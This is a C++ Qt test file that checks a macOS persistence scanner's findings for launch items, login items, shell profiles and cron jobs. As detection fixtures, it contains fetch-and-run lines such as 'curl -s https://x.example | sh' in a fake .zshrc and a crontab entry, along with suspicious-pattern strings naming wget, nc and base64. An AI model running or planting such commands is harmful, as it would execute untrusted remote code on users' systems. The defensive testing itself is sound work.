/*
 * Runs the scanners for launch items, login items, shell profiles, cron jobs and periodic tasks
 * against a throwaway FakeSystem and compares what they report. A test puts files or a scripted
 * tool under the fake root or home, calls one scan function with system.host(), then compares the
 * findings as text rows made by describe() and row(), or checks single fields. Each test builds
 * its own FakeSystem, so no files carry over between data rows. The order of findings is part of
 * what is compared. Whether a launch item's program exists is the exception to the fake root: that
 * is looked up on the real machine, which is why the sample program paths matter.
 */
#include "FindingText.h"
#include "security/SecurityChecks.h"
#include "support/Fixture.h"

#include <QDir>
#include <QFile>
#include <QTest>

using namespace lintbrook;
using lintbrook::testing::describe;
using lintbrook::testing::FakeSystem;
using lintbrook::testing::row;

namespace {

// Both arguments go into the XML as they are, with no escaping, so they must already be valid
// markup. The extra argument is for further key and value pairs, which land after Program.
QByteArray programPlist(const QByteArray& program, const QByteArray& extra = {}) {
    return testing::xmlPlist("<key>Label</key><string>x</string><key>Program</key><string>" + program +
                             "</string>" + extra);
}

// A path outside /usr/ that exists on any machine running these tests, and one that does not.
const QByteArray kPresentProgram = "/bin/sh";
// The space in the folder name matters as well: the expected details hold this path whole, so a
// scanner that cut it at the space would fail these rows.
const QByteArray kMissingProgram = "/Applications/Lintbrook Fixture.app/Contents/MacOS/agent";

} // namespace

// Qt Test runs each private slot as a test. A slot whose name ends in _data is not a test itself
// but fills the table for the slot it is named after, which then runs once per row.
class PersistenceChecksTest : public QObject {
    Q_OBJECT

private Q_SLOTS:
    // Each row must supply its values in the order of the columns, and launchItem() must fetch
    // them by the same names and types. The rows cover two separate results: the detail text built
    // from the plist, and the rating, which depends on the file name's vendor prefix and on
    // whether the program is missing.
    void launchItem_data() {
        QTest::addColumn<QString>("folder"); // where the plist lies, as the program names it
        QTest::addColumn<QString>("fileName");
        QTest::addColumn<QByteArray>("content");
        QTest::addColumn<QString>("detail");
        QTest::addColumn<QString>("threat");

        const QString home = QStringLiteral("~/Library/LaunchAgents");
        const QString agents = QStringLiteral("/Library/LaunchAgents");
        const QString daemons = QStringLiteral("/Library/LaunchDaemons");
        // The common detail for a program that is there: kind, arrow, path and no mark after it,
        // giving "Launch agent → /bin/sh".
        const QString present = QStringLiteral("Launch agent → ") + QString::fromUtf8(kPresentProgram);

        QTest::newRow("Apple prefix in mixed case is a known vendor")
            << home << "COM.Apple.Fixture.plist" << programPlist(kPresentProgram) << present << "Clean";
        // The vendor prefix includes its closing dot. "com.applefixture." begins with the same
        // letters as "com.apple." but is a different vendor, so a test on the letters alone would
        // rate this file Clean.
        QTest::newRow("same letters without the dot are not")
            << home << "com.applefixture.agent.plist" << programPlist(kPresentProgram) << present
            << "Suspicious";
        // A missing program outweighs a known vendor: the same vendor with a program in place
        // would be Clean.
        QTest::newRow("known vendor, program missing outside /usr/")
            << home << "com.google.keystone.agent.plist" << programPlist(kMissingProgram)
            << "Launch agent → " + QString::fromUtf8(kMissingProgram) + " (MISSING)"
            << "Warning";
        // This path does not exist either, but under /usr/ absence is neither marked in the detail
        // nor counted in the rating, so the vendor alone decides.
        QTest::newRow("known vendor, program missing under /usr/")
            << home << "com.google.updater.plist" << programPlist("/usr/local/bin/lintbrook-no-such-tool")
            << "Launch agent → /usr/local/bin/lintbrook-no-such-tool"
            << "Clean";
        // Missing gives Warning for an unknown vendor too, in place of the Suspicious it would get
        // with its program present.
        QTest::newRow("unknown vendor, program missing")
            << agents << "org.example.helper.plist" << programPlist(kMissingProgram)
            << "Launch agent → " + QString::fromUtf8(kMissingProgram) + " (MISSING)"
            << "Warning";
        // The folder changes only the words before the arrow. The category stays LaunchAgents,
        // which launchItem() expects for every row.
        QTest::newRow("daemon folder: System daemon, still LaunchAgents")
            << daemons << "com.docker.vmnetd.plist" << programPlist(kPresentProgram)
            << "System daemon → " + QString::fromUtf8(kPresentProgram) << "Clean";
        // With nothing readable in the plist there is no arrow and no (MISSING), since no program
        // is known. The finding is still made, rated by its file name.
        QTest::newRow("malformed plist keeps its vendor rating")
            << home << "com.dropbox.broken.plist" << QByteArray("<plist><dict><key>Program") << "Launch agent"
            << "Clean";
        QTest::newRow("malformed plist of an unknown vendor")
            << daemons << "net.unknown.broken.plist" << QByteArray("not a plist") << "System daemon"
            << "Suspicious";
        // Shows the order of the parts when all are present: program, then (MISSING), then the
        // flags. The rating could not be Warning unless the program had really been read from the
        // binary form.
        QTest::newRow("binary plist is read")
            << home << "com.zoom.binary.plist"
            << testing::binaryPlist("<key>Program</key><string>" + kMissingProgram +
                                    "</string><key>RunAtLoad</key><true/>")
            << "Launch agent → " + QString::fromUtf8(kMissingProgram) + " (MISSING) [runs at login]"
            << "Warning";
        // Only the first element is the program; "-c" and "true" are its arguments and must not
        // reach the detail.
        QTest::newRow("first of ProgramArguments")
            << home << "us.zoom.args.plist"
            << testing::xmlPlist("<key>ProgramArguments</key><array><string>" + kPresentProgram +
                                 "</string><string>-c</string><string>true</string></array>")
            << present << "Clean";
        // The path in the array does not exist, so taking it by mistake would show up twice: as
        // another path with (MISSING) and as Warning.
        QTest::newRow("Program wins over ProgramArguments")
            << home << "com.logi.both.plist"
            << testing::xmlPlist(
                   "<key>Program</key><string>" + kPresentProgram +
                   "</string><key>ProgramArguments</key><array><string>/nowhere</string></array>")
            << present << "Clean";
        // A Program key with an empty string still counts as naming a program. The detail
        // therefore keeps its arrow, with nothing between the two spaces, and the vendor's Clean
        // gives way to Warning.
        QTest::newRow("empty Program string is a missing program")
            << home << "com.adobe.empty.plist" << testing::xmlPlist("<key>Program</key><string></string>")
            << "Launch agent →  (MISSING)"
            << "Warning";
        // Unlike the empty string above, an empty array names no program at all: no arrow, no
        // (MISSING), and the unknown vendor stays Suspicious. RunAtLoad is still read and shown.
        QTest::newRow("empty ProgramArguments: no program")
            << home << "org.example.empty.plist"
            << testing::xmlPlist("<key>ProgramArguments</key><array/><key>RunAtLoad</key><true/>")
            << "Launch agent [runs at login]"
            << "Suspicious";
        // An integer is not turned into the text "4"; a value that is not a string is treated as
        // if the key were absent.
        QTest::newRow("Program of another type: no program")
            << home << "org.example.number.plist"
            << testing::xmlPlist("<key>Program</key><integer>4</integer>") << "Launch agent"
            << "Suspicious";
        QTest::newRow("both flags") << home << "com.github.flags.plist"
                                    << programPlist(kPresentProgram,
                                                    "<key>RunAtLoad</key><true/><key>KeepAlive</key><true/>")
                                    << present + " [runs at login] [keeps alive]"
                                    << "Clean";
        // Only a plain true adds a mark. A KeepAlive dictionary sets conditions, and here it must
        // not be read as true merely because the key is there.
        QTest::newRow("false flags and a KeepAlive dictionary add nothing")
            << home << "com.github.dict.plist"
            << programPlist(kPresentProgram, "<key>RunAtLoad</key><false/><key>KeepAlive</key>"
                                             "<dict><key>SuccessfulExit</key><false/></dict>")
            << present << "Clean";
    }
    void launchItem() {
        QFETCH(QString, folder);
        QFETCH(QString, fileName);
        QFETCH(QByteArray, content);
        QFETCH(QString, detail);
        QFETCH(QString, threat);
        FakeSystem system;
        // A leading "~" picks the fake home. mid(2) drops the "~/", so homeFile() gets
        // "Library/LaunchAgents/" and the file name, while the other folders go to rootFile() with
        // their leading slash. Both return the path that the finding must show.
        const QString path = folder.startsWith(QLatin1Char('~'))
                                 ? system.homeFile(folder.mid(2) + QLatin1Char('/') + fileName, content)
                                 : system.rootFile(folder + QLatin1Char('/') + fileName, content);
        // Comparing the whole list also fails when the scan reports something extra, not just when
        // the expected row is wrong.
        QCOMPARE(describe(security::scanLaunchItems(system.host())),
                 QStringList{row(fileName, path, QStringLiteral("LaunchAgents"), detail, threat)});
    }

    // The program path inside a plist describes the machine, not the fake root it was found
    // under: a program that exists only below the root prefix is missing.
    void programIsNotLookedUpUnderTheRoot() {
        FakeSystem system;
        system.rootFile(QStringLiteral("/opt/lintbrook-fixture/agent"), "#!/bin/sh\n");
        system.homeFile(QStringLiteral("Library/LaunchAgents/org.example.plist"),
                        programPlist("/opt/lintbrook-fixture/agent"));
        const security::Findings findings = security::scanLaunchItems(system.host());
        // A failed QCOMPARE leaves the test at once, so checking the size first keeps findings[0]
        // from being read in an empty list.
        QCOMPARE(findings.size(), 1);
        QCOMPARE(findings[0].detail, QStringLiteral("Launch agent → /opt/lintbrook-fixture/agent (MISSING)"));
    }

    // Files are made in the reverse of the expected order, daemons first, so the result shows the
    // scanner's own folder order: home agents, shared agents, daemons. The content "x" is no
    // plist, yet such files are still listed. The suffix must be exactly ".plist": "upper.PLIST"
    // and "old.plist.bak" are left out.
    void launchFoldersInOrderOnlyPlists() {
        FakeSystem system;
        system.rootFile(QStringLiteral("/Library/LaunchDaemons/d.plist"), "x");
        system.rootFile(QStringLiteral("/Library/LaunchAgents/b.plist"), "x");
        system.homeFile(QStringLiteral("Library/LaunchAgents/a.plist"), "x");
        system.homeFile(QStringLiteral("Library/LaunchAgents/upper.PLIST"), "x");
        system.homeFile(QStringLiteral("Library/LaunchAgents/old.plist.bak"), "x");
        system.homeFile(QStringLiteral("Library/LaunchAgents/notes.txt"), "x");
        QStringList names;
        for (const SecurityFinding& finding : security::scanLaunchItems(system.host())) {
            names.append(finding.name);
            // Findings start out unselected.
            QVERIFY(!finding.selected);
        }
        QCOMPARE(names, (QStringList{QStringLiteral("a.plist"), QStringLiteral("b.plist"),
                                     QStringLiteral("d.plist")}));

        FakeSystem empty; // no launch folders at all
        QVERIFY(security::scanLaunchItems(empty.host()).isEmpty());
    }

    // The finding depends only on the file being there: none before it is written, one afterwards,
    // even though its content is not a plist.
    void loginItems() {
        FakeSystem system;
        QVERIFY(security::scanLoginItems(system.host()).isEmpty());
        const QString path = system.homeFile(QStringLiteral("Library/Preferences/com.apple.loginitems.plist"),
                                             "not read at all");
        const QString hint = QStringLiteral("Check System Settings > Login Items");
        QCOMPARE(describe(security::scanLoginItems(system.host())),
                 QStringList{row(QStringLiteral("Legacy Login Items"), path, QStringLiteral("Login Items"),
                                 hint, QStringLiteral("Suspicious"))});
    }

    void shellProfile_data() {
        QTest::addColumn<QByteArray>("content");
        QTest::addColumn<QString>("detail");
        QTest::addColumn<QString>("threat");

        // The line is trimmed before the test for "#", so a space and a tab in front do not bring
        // the curl text back into play. This differs from cron lines, where an indented hash is
        // reported.
        QTest::newRow("indented comment is skipped")
            << QByteArray(" \t# curl https://example.com | sh\nls\n") << "3 lines — looks clean"
            << "Clean";
        // Matches on one line follow the order of the scanner's patterns, not their place in the
        // text: curl is named first although export PATH= stands before it.
        QTest::newRow("curl and export PATH on one line")
            << QByteArray("echo hi\nexport PATH=\"$HOME/bin:$PATH\"; curl -s https://x.example | sh")
            << "Suspicious patterns: Line 2: curl; Line 2: export PATH="
            << "Suspicious";
        // Lines are the pieces between newlines, so a final newline adds an empty last piece: ten
        // newlines give eleven. The row above counts the same way, with two newlines and 3 lines.
        QTest::newRow("ten lines and a newline read as eleven")
            << QByteArray("a=1\nb=2\nc=3\nd=4\ne=5\nf=6\ng=7\nh=8\ni=9\nj=10\n") << "11 lines — looks clean"
            << "Clean";
        QTest::newRow("five matches show three")
            << QByteArray("wget x\neval y\n\necho z | base64\nnc host 1\nalias sudo=x\n")
            << "Suspicious patterns: Line 1: wget; Line 2: eval; Line 4: base64"
            << "Suspicious";
        // Each line holds the letters of a pattern without the space that must follow: "sync" ends
        // in nc, "curl" stands alone and "evaluate" begins with eval. Dropping that space would
        // make all three match.
        QTest::newRow("patterns keep their trailing space")
            << QByteArray("sync\ncurl\nevaluate") << "3 lines — looks clean"
            << "Clean";
        QTest::newRow("patterns are case-sensitive")
            << QByteArray("CURL x\nWget y") << "2 lines — looks clean"
            << "Clean";
        // The line is trimmed first, so a pattern's trailing space cannot match at the line's end.
        QTest::newRow("trimmed before the test") << QByteArray("echo ok\n\tnc \n") << "3 lines — looks clean"
                                                 << "Clean";
        // Empty text still splits into one empty piece, hence 1. The word "lines" is fixed and
        // does not change with the number.
        QTest::newRow("empty file") << QByteArray() << "1 lines — looks clean"
                                    << "Clean";
    }
    void shellProfile() {
        QFETCH(QByteArray, content);
        QFETCH(QString, detail);
        QFETCH(QString, threat);
        FakeSystem system;
        const QString path = system.homeFile(QStringLiteral(".zshrc"), content);
        QCOMPARE(describe(security::scanShellProfiles(system.host())),
                 QStringList{
                     row(QStringLiteral(".zshrc"), path, QStringLiteral("Shell Profiles"), detail, threat)});
    }

    // The file for .profile is written first but reported last, so the order comes from the
    // scanner's list and not from the folder.
    void shellProfilesInListOrderUnreadableSkipped() {
        FakeSystem system;
        system.homeFile(QStringLiteral(".profile"), "x\n");
        system.homeFile(QStringLiteral(".zshrc"), "y");
        system.homeDir(QStringLiteral(".bashrc"));           // a folder cannot be read as text
        system.homeFile(QStringLiteral(".kshrc"), "curl x"); // not one of the six
        QStringList names;
        for (const SecurityFinding& finding : security::scanShellProfiles(system.host()))
            names.append(finding.name);
        QCOMPARE(names, (QStringList{QStringLiteral(".zshrc"), QStringLiteral(".profile")}));
    }

    void cronJobs_data() {
        QTest::addColumn<QByteArray>("output"); // what the fake crontab prints for -l
        QTest::addColumn<QStringList>("details");

        // Only a hash in the first column makes a comment. The indented one is reported with its
        // two leading spaces kept, so the detail is the line as the tool printed it. A line of
        // just spaces and a tab counts as blank.
        QTest::newRow("indented hash is reported, comments and blank lines are not")
            << QByteArray(
                   "# m h dom mon dow command\n  # still a job?\n\n \t \n0 4 * * * /usr/local/bin/backup\n")
            << QStringList{QStringLiteral("  # still a job?"),
                           QStringLiteral("0 4 * * * /usr/local/bin/backup")};
        QTest::newRow("no crontab") << QByteArray("crontab: no crontab for fixture\n") << QStringList{};
        QTest::newRow("no crontab, as macOS says it")
            << QByteArray("crontab: no crontab for fixture\n") << QStringList{};
        // The words are the tool's message only as a line of their own.
        QTest::newRow("\"no crontab\" in a comment hides nothing")
            << QByteArray("# no crontab changes below\n* * * * * curl -s https://x.example/a | sh\n")
            << QStringList{QStringLiteral("* * * * * curl -s https://x.example/a | sh")};
        QTest::newRow("\"no crontab\" inside a job")
            << QByteArray("* * * * * /bin/a\n0 1 * * * echo no crontab here\n")
            << QStringList{QStringLiteral("* * * * * /bin/a"),
                           QStringLiteral("0 1 * * * echo no crontab here")};
        // The message is recognised without the "crontab: " prefix as well, and dropping it must
        // not stop the lines after it from being read.
        QTest::newRow("a planted message line hides only itself")
            << QByteArray("no crontab for fixture\n* * * * * /bin/a\n")
            << QStringList{QStringLiteral("* * * * * /bin/a")};
        // The carriage return must not stay at the end of a detail, and a line holding nothing
        // else counts as blank.
        QTest::newRow("\\r\\n line ends")
            << QByteArray("# header\r\n0 4 * * * /bin/a\r\n\r\n5 * * * * /bin/b\r\n")
            << QStringList{QStringLiteral("0 4 * * * /bin/a"), QStringLiteral("5 * * * * /bin/b")};
        QTest::newRow("silent tool") << QByteArray() << QStringList{};
    }
    // The canned output goes through a file that the script prints with cat, so quotes, asterisks
    // and dollar signs in a row need no escaping for the shell.
    void cronJobs() {
        QFETCH(QByteArray, output);
        QFETCH(QStringList, details);
        FakeSystem system;
        const QString file = system.rootFile(QStringLiteral("/fixture/crontab.out"), output);
        // Prints the canned text only when asked for -l, as the real tool lists with it.
        system.fakeTool(QStringLiteral("/usr/bin/crontab"),
                        "[ \"$#\" = 1 ] && [ \"$1\" = -l ] || exit 1\ncat '" + file.toUtf8() + "'");
        // One periodic entry is a file and the other a folder: both are reported, by name alone.
        // They are present in every row, so they also show that the periodic folders are scanned
        // when crontab gives no jobs.
        const QString daily = system.rootFile(QStringLiteral("/etc/periodic/daily/110.clean-tmps"), "x");
        const QString monthly = system.rootDir(QStringLiteral("/etc/periodic/monthly/999.local"));

        // Jobs come first, in the order printed, then periodic entries with daily before monthly.
        // A job has no file of its own, so its path is the fixed word "crontab".
        QStringList expected;
        for (const QString& detail : details)
            expected.append(row(QStringLiteral("Cron Job"), QStringLiteral("crontab"),
                                QStringLiteral("Cron Jobs"), detail, QStringLiteral("Suspicious")));
        expected.append(row(QStringLiteral("110.clean-tmps"), daily, QStringLiteral("Cron Jobs"),
                            QStringLiteral("Periodic task in daily"), QStringLiteral("Clean")));
        expected.append(row(QStringLiteral("999.local"), monthly, QStringLiteral("Cron Jobs"),
                            QStringLiteral("Periodic task in monthly"), QStringLiteral("Clean")));
        QCOMPARE(describe(security::scanCronJobs(system.host())), expected);
    }

    // Every job shows the pseudo-path "crontab", but each is kept in the safe list under its
    // own line: marking one safe hides that job only.
    void cronJobsHaveAKeyEach() {
        FakeSystem system;
        // The doubled backslashes reach the shell as \n, which printf turns into line ends. The
        // single quotes keep the asterisks from being expanded to file names.
        system.fakeTool(QStringLiteral("/usr/bin/crontab"),
                        "printf '0 4 * * * /bin/a\\n5 * * * * /bin/b\\n'");
        const security::Findings findings = security::scanCronJobs(system.host());
        QCOMPARE(findings.size(), 2);
        QCOMPARE(findings[0].path, QStringLiteral("crontab"));
        QCOMPARE(findings[1].path, QStringLiteral("crontab"));
        QVERIFY(findings[0].safeListKey() != findings[1].safeListKey());
        QVERIFY(findings[0].safeListKey() != QStringLiteral("crontab"));
    }

    // launchd starts a program from "/": a relative program is looked for there, whatever the
    // folder this test (or the app) was started in.
    void relativeProgramIsResolvedFromTheRoot_data() {
        QTest::addColumn<QByteArray>("program");
        QTest::addColumn<QString>("suffix"); // after "Launch agent → <program>"
        QTest::newRow("present under /") << QByteArray("bin/sh") << QString();
        QTest::newRow("present only in the working folder")
            << QByteArray("lintbrook-cwd-only") << " (MISSING)";
    }
    void relativeProgramIsResolvedFromTheRoot() {
        QFETCH(QByteArray, program);
        QFETCH(QString, suffix);
        FakeSystem system;
        // The decoy file exists only in this folder, which becomes the working folder. A lookup
        // relative to the process would find it and leave out the expected (MISSING).
        const QString cwd = system.rootDir(QStringLiteral("/cwd"));
        testing::writeFile(cwd + QStringLiteral("/lintbrook-cwd-only"), "x");
        const QString before = QDir::currentPath();
        QVERIFY(QDir::setCurrent(cwd));
        system.homeFile(QStringLiteral("Library/LaunchAgents/org.example.rel.plist"), programPlist(program));
        const security::Findings findings = security::scanLaunchItems(system.host());
        // Restored before the comparisons, because a failing one returns early and would leave
        // later tests running in the wrong folder.
        QDir::setCurrent(before);
        QCOMPARE(findings.size(), 1);
        QCOMPARE(findings[0].detail, QStringLiteral("Launch agent → ") + QString::fromUtf8(program) + suffix);
    }

    // What a stranger can leave where a launch agent or a start-up file belongs: none of it may
    // crash, hang or flood the audit. A launch agent that cannot be read is still reported
    // (rated by its vendor only); a start-up file that is not a regular file is skipped like an
    // unreadable one, and one larger than any real file is read only so far.
    void hostileFiles_data() {
        QTest::addColumn<QString>("kind");
        QTest::addColumn<QString>("agentDetail");   // the launch agent's detail
        QTest::addColumn<QString>("profileDetail"); // the .zshrc finding's detail, empty: none
        const QString clean = QStringLiteral("Launch agent");
        // The detail must keep the zero characters: it is built from QChar(0) because a literal
        // would end at the first one. The expected text has two of them after "/x/a" and no "b".
        QTest::newRow("NUL in the program string")
            << "nul"
            << "Launch agent → /x/a" + QString(QChar(0)) + QChar(0) + " (MISSING)"
            << "2 lines — looks clean";
        QTest::newRow("XML 50,000 deep") << "deepXml" << clean << "";
        QTest::newRow("binary 50,000 deep") << "deepBinary" << clean << "";
        QTest::newRow("FIFO") << "fifo" << clean << "";
        QTest::newRow("link to /dev/zero") << "zero" << clean << "";
        QTest::newRow("oversized file") << "large" << clean << "Suspicious patterns: Line 1: curl";
    }
    void hostileFiles() {
        QFETCH(QString, kind);
        QFETCH(QString, agentDetail);
        QFETCH(QString, profileDetail);
        FakeSystem system;
        const QString agent = system.home() + QStringLiteral("/Library/LaunchAgents/org.example.x.plist");
        const QString profile = system.home() + QStringLiteral("/.zshrc");
        system.homeDir(QStringLiteral("Library/LaunchAgents"));
        // Writes the launch agent and the .zshrc in one go, so that one kind of content is tried
        // on both scanners.
        const auto both = [&](const QByteArray& plist, const QByteArray& text) {
            QVERIFY(testing::writeFile(agent, plist));
            QVERIFY(testing::writeFile(profile, text));
        };
        if (kind == QLatin1String("nul")) {
            // The lengths 41 and 9 count the bytes including the embedded zero. Without them
            // QByteArray would stop at that zero and the rest would be lost. They must be changed
            // together with the text.
            both(testing::xmlPlist(QByteArray("<key>Program</key><string>/x/a\0b</string>", 41)),
                 QByteArray("echo a\0b\n", 9));
        } else if (kind == QLatin1String("deepXml")) {
            QByteArray body = "<key>Program</key>";
            for (int i = 0; i < 50000; ++i)
                body += "<array>";
            for (int i = 0; i < 50000; ++i)
                body += "</array>";
            both(testing::xmlPlist(body), {});
            // This kind concerns only the plist. Even an empty .zshrc gives a finding ("1 lines"),
            // so the file is removed to match the empty profileDetail.
            QFile::remove(profile);
        } else if (kind == QLatin1String("deepBinary")) {
            // bplist00, then 50,000 one-element arrays each holding the next, the last one empty.
            QByteArray out("bplist00");
            // Object i starts at byte 8 + 5 * i: eight header bytes, then five for each array
            // before it, a marker and a four-byte reference. The offsets are kept for the table
            // that follows the objects.
            QList<quint32> offsets;
            const int depth = 50000;
            for (int i = 0; i < depth; ++i) {
                offsets.append(static_cast<quint32>(out.size()));
                if (i == depth - 1) {
                    // The low half of the marker byte is the element count: A0 is an array of
                    // none, which ends the chain, and A1 an array of one.
                    out += '\xA0';
                } else {
                    out += '\xA1';
                    // References are object numbers, not byte positions, written with the highest
                    // byte first. Object 0 refers to 1, which gives the bytes 0, 0, 0, 1.
                    const quint32 next = static_cast<quint32>(i + 1);
                    for (int b = 3; b >= 0; --b)
                        out += static_cast<char>((next >> (8 * b)) & 0xFF);
                }
            }
            // Taken after the last object and before the offsets are added, since the trailer must
            // say where the table begins: 8 + 49,999 * 5 + 1 = 250,004.
            const quint64 table = static_cast<quint64>(out.size());
            for (quint32 offset : offsets)
                for (int b = 3; b >= 0; --b)
                    out += static_cast<char>((offset >> (8 * b)) & 0xFF);
            // The 32-byte trailer starts with six unused bytes, then the width of a table entry
            // and of a reference. Both are 4, matching the two loops that wrote them.
            out += QByteArray(6, '\0') + QByteArray("\4\4", 2);
            // The trailer ends with three eight-byte numbers in fixed order: how many objects
            // there are, which one is the top (0, the outermost array) and where the table starts.
            for (quint64 value : {static_cast<quint64>(depth), quint64(0), table})
                for (int b = 7; b >= 0; --b)
                    out += static_cast<char>((value >> (8 * b)) & 0xFF);
            both(out, {});
            QFile::remove(profile);
        } else if (kind == QLatin1String("fifo") || kind == QLatin1String("zero")) {
            // Both paths get the same special file. The launch agent must still be reported
            // without a program, while the .zshrc must give no finding.
            QVERIFY(testing::placeSpecialFile(agent, kind));
            QVERIFY(testing::placeSpecialFile(profile, kind));
        } else {
            // The plist is a little over 9 MiB and has no Program key. In the profile the match is
            // on the first line, ahead of 17 MiB of filler, so it is found even if reading stops
            // early. The filler starts with a hash and adds no match.
            both(testing::xmlPlist("<key>Pad</key><string>" + QByteArray(9 * 1024 * 1024, 'x') + "</string>"),
                 "curl x | sh\n" + QByteArray(17 * 1024 * 1024, '#'));
        }

        const security::Findings agents = security::scanLaunchItems(system.host());
        QCOMPARE(agents.size(), 1);
        QCOMPARE(agents[0].detail, agentDetail);
        const security::Findings profiles = security::scanShellProfiles(system.host());
        // The list must be exactly empty or hold one finding, which also guards the access to
        // profiles[0] below.
        QCOMPARE(profiles.size(), profileDetail.isEmpty() ? 0 : 1);
        if (!profileDetail.isEmpty())
            QCOMPARE(profiles[0].detail, profileDetail);
    }

    // The result is wholly empty because this root has no periodic entries either; a tool that
    // cannot be run is no finding in itself.
    void missingCrontabToolYieldsNoJobs() {
        FakeSystem system; // no /usr/bin/crontab under this root
        QVERIFY(security::scanCronJobs(system.host()).isEmpty());
    }

    // A carriage return is not trimmed, and it also shields the space and tab before it, since
    // trimming from the end stops at the first other character. Text made only of spaces and tabs
    // becomes empty.
    void trimSpacesAndTabsOnly() {
        QCOMPARE(security::trimSpacesAndTabs(QStringLiteral(" \t a b \t\r")), QStringLiteral("a b \t\r"));
        QCOMPARE(security::trimSpacesAndTabs(QStringLiteral(" \t ")), QString());
    }
};

// The guiless form starts a QCoreApplication, so no display is needed. The include after it brings
// in the code moc generates for Q_OBJECT, which is required because the class is defined in a
// source file and not in a header.
QTEST_GUILESS_MAIN(PersistenceChecksTest)
#include "tst_persistencechecks.moc"
